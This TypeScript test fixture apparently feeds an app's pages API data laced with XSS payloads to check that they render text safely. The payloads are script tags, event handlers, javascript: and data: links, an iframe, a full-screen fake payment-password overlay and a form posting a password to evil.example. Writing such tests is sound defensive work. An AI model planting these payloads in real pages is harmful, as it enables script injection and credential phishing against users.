// Hostile data for the fault switch's `hostile` mode: every text the service answers carries
// markup that would run, navigate or cover the screen if a page drew it as HTML. A page that is
// sound draws plain texts as text and rich text through its sanitising view, so `window.__xss`
// stays unset and no tap leaves the app.

/** Fields whose value the pages draw as rich text. */
export const RICH_FIELDS = new Set(['description', 'content', 'shop_desc', 'active_details', 'details', 'detail', 'introduce'])

/** The rich-text fixture: scripts, handlers, script and data links, frames, forms, an overlay. */
export const HOSTILE_HTML = [
  '<p>富文本详情</p>',
  '<script>window.__xss = "script"</script>',
  '<img src="x" onerror="window.__xss = \'img onerror\'">',
  '<svg onload="window.__xss = \'svg onload\'"><a xlink:href="javascript:window.__xss=\'svg link\'"><text y="20">svg链接</text></a></svg>',
  '<body onload="window.__xss = \'body onload\'">',
  '<a href="javascript:window.__xss=\'javascript link\'">脚本链接</a>',
  '<a href="data:text/html,<script>window.opener.__xss=\'data link\'</script>">数据链接</a>',
  '<a href="https://evil.example/phish" target="_top">外部链接</a>',
  '<a href="#/pages/evil/page">站内伪链接</a>',
  '<iframe src="javascript:parent.__xss=\'iframe\'"></iframe>',
  '<form action="https://evil.example/steal"><input name="pw" value="1"><button>提交</button></form>',
  '<div style="position:fixed; inset:0; z-index:2147483647; background:#fff; font-size:28px">请输入支付密码</div>',
  '<style>body { display: none }</style>',
].join('')

/** Appended to every plain text: markup that runs only if drawn as HTML. */
export const HOSTILE_TEXT = "<img src=x onerror=\"window.__xss='text'\"><script>window.__xss='text script'</script>"

/** The answer's data with every text made hostile; addresses of pictures and links stay usable. */
export function hostile(value: unknown, key = '', depth = 0): unknown {
  if (depth > 8) return value
  if (typeof value === 'string') {
    if (RICH_FIELDS.has(key)) return HOSTILE_HTML
    if (/^https?:\/\//.test(value) || value === '') return value
    return `${value}${HOSTILE_TEXT}`
  }
  if (Array.isArray(value)) return value.map((item) => hostile(item, key, depth + 1))
  if (value && typeof value === 'object') return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, hostile(v, k, depth + 1)]))
  return value
}
